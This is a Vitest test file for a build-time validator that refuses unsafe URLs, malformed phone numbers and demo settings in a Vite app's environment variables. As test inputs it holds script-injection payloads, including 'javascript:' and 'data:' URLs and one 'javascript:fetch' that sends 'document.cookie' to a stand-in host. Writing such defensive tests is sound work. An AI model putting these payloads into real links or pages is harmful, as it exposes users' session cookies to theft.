/*
 * Checks which build settings stop a build, which only warn, and which pass. Most tests start from
 * one complete set of acceptable values and override a single setting, so the message can be tied
 * to that setting. The last test runs a real Vite build with settings passed through the process
 * environment, to show that the plugin is wired in and that its error reaches the caller.
 */
import path from "node:path";
import { describe, expect, it } from "vitest";
import { DEMO_APP_ID } from "../src/env-defaults";
import { reviewSettings } from "./production-settings";

/**
 * These values give neither an error nor a warning in production mode. A test that spreads them
 * and sets a name to undefined makes that setting count as unset.
 */
const REAL = {
  VITE_API_URL: "https://api.example.com/api",
  VITE_APP_ID: "0123456789abcdef0123456789abcdef01234567",
  VITE_FIREBASE_ANDROID_PROJECT_ID: "cartao-prod",
  VITE_FIREBASE_IOS_PROJECT_ID: "cartao-prod",
  VITE_FIREBASE_WEB_PROJECT_ID: "cartao-prod",
  VITE_MAP_TILE_URL: "https://tiles.example.com/{z}/{x}/{y}.png",
};

describe("reviewSettings", () => {
  // Blank text is trimmed to nothing and reported as unset. An address without a scheme does not
  // parse, while ftp: parses and is refused for its protocol.
  it.each([
    ["unset", undefined, /unset, which means "\/api"/],
    ["blank", "  ", /unset/],
    ["relative", "/api", /"\/api"/],
    ["without a scheme", "api.example.com/api", /"api\.example\.com\/api"/],
    ["another scheme", "ftp://api.example.com/api", /ftp:/],
  ])("refuses an API address that is %s outside development mode, naming the variable", (_, url, detail) => {
    const { error } = reviewSettings("production", { ...REAL, VITE_API_URL: url });
    expect(error).toMatch(/^VITE_API_URL must be the backend's absolute address/);
    expect(error).toMatch(detail);
  });

  // An address starting with // has no scheme and there is no base to resolve it against, so it
  // fails to parse. A directions entry without a url is reported as null.
  it.each([
    ["VITE_PORTAL_URL", "javascript:alert(document.cookie)", /must be an https: address; it is "javascript:/],
    ["VITE_CONTACT_PAGE_URL", "http://www.example.com/contato", /must be an https: address; it is "http:/],
    ["VITE_WEB_SITE_URL", "www.example.com", /must be an https: address/],
    ["VITE_MAP_DIRECTIONS_URL", "data:text/html,<script>alert(1)</script>", /must be an https: address/],
    ["VITE_MAP_TILE_URL", undefined, /must be an https: address; it is unset, which means "\/tiles\//],
    ["VITE_MAP_TILE_URL", "//tiles.example.com/{z}/{x}/{y}.png", /must be an https: address/],
    [
      "VITE_MAP_DIRECTIONS_APPS",
      JSON.stringify([{ name: "Mapa", type: "m", url: "javascript:alert(1)//" }]),
      /https: addresses; it has "javascript:alert\(1\)\/\/"/,
    ],
    ["VITE_MAP_DIRECTIONS_APPS", JSON.stringify([{ name: "Mapa", type: "m" }]), /it has null/],
    ["VITE_MAP_DIRECTIONS_APPS", "[{", /it is not JSON/],
    ["VITE_MAP_DIRECTIONS_APPS", '{"url":"https://x.example"}', /it is not a list/],
    ["VITE_SUPPORT_PHONE", "0800 591 2040", /must hold digits only; it is "0800 591 2040"/],
    ["VITE_COMMERCIAL_PHONE", "tel:1130902040", /digits only/],
    ["VITE_WHATSAPP_NUMBER", "+5511930902040", /digits only/],
  ])("refuses %s set to %j outside development mode, naming it", (name, setting, detail) => {
    const { error } = reviewSettings("production", { ...REAL, [name]: setting });
    // The anchor requires the overridden setting to be the first problem listed, so an unexpected
    // problem with an earlier one fails the test.
    expect(error).toMatch(new RegExp(`^${name} must `));
    expect(error).toMatch(detail);
  });

  it("names every setting at fault, one a line", () => {
    const { error } = reviewSettings("production", {
      ...REAL,
      VITE_API_URL: "/api",
      VITE_PORTAL_URL: "javascript:void 0",
      VITE_WHATSAPP_NUMBER: "55 11",
    });
    // Problems are joined by line breaks and each starts with its variable's name, so the first
    // word of a line is enough. The API address is checked first, then the links, then the phone
    // numbers.
    expect(error?.split("\n").map((line) => line.split(" ")[0])).toEqual([
      "VITE_API_URL",
      "VITE_PORTAL_URL",
      "VITE_WHATSAPP_NUMBER",
    ]);
  });

  // Plain http is accepted for the API address, unlike for the links.
  it.each(["https://api.example.com/api", "http://10.0.0.2:8080/api"])("builds with %s", (url) => {
    expect(reviewSettings("production", { ...REAL, VITE_API_URL: url })).toEqual({
      error: undefined,
      warnings: [],
    });
  });

  it("warns about the demo application id and each demo Firebase project, and still builds", () => {
    // Any mode other than development gets the full checks, staging included. The unset iOS
    // project counts as the demo one, and the Android project keeps its real value, so it is
    // missing from the warning.
    const review = reviewSettings("staging", {
      ...REAL,
      VITE_APP_ID: DEMO_APP_ID,
      VITE_FIREBASE_IOS_PROJECT_ID: undefined,
      VITE_FIREBASE_WEB_PROJECT_ID: "fenmora-demo",
    });
    expect(review.error).toBeUndefined();
    expect(review.warnings).toEqual([
      expect.stringMatching(/^VITE_APP_ID is the demo application id/),
      expect.stringMatching(/^VITE_FIREBASE_IOS_PROJECT_ID, VITE_FIREBASE_WEB_PROJECT_ID: the demo Firebase/),
    ]);
  });

  it("lets a development build keep the relative addresses, plain http and the demo settings", () => {
    // With no settings at all, development mode returns before anything is checked.
    expect(reviewSettings("development", {})).toEqual({ warnings: [] });
    expect(
      reviewSettings("development", { VITE_MAP_TILE_URL: "http://127.0.0.1:8080/tiles/{z}/{x}/{y}.png" }),
    ).toEqual({
      warnings: [],
    });
  });
});

describe("a production build", () => {
  it("stops before bundling when a link setting is a javascript: address, naming the setting", async () => {
    const settings = { ...REAL, VITE_CONTACT_PAGE_URL: "javascript:fetch('//x.example/'+document.cookie)" };
    // Taken before the assignment below, so that the earlier values can be put back; undefined
    // records a variable that was not set.
    const saved = Object.entries(settings).map(([name]) => [name, process.env[name]] as const);
    Object.assign(process.env, settings);
    try {
      const { build } = await import("vite");
      // The m flag lets the anchor match at the start of any line of the message, not just the
      // first.
      await expect(
        build({
          root: path.resolve(import.meta.dirname, ".."),
          mode: "production",
          logLevel: "silent",
          build: { write: false },
        }),
      ).rejects.toThrow(/^VITE_CONTACT_PAGE_URL must be an https: address; it is "javascript:/m);
    } finally {
      for (const [name, before] of saved) {
        // Assigning undefined to process.env would store the text "undefined", so a variable that
        // was not set has to be deleted.
        if (before === undefined) delete process.env[name];
        else process.env[name] = before;
      }
    }
  });
});
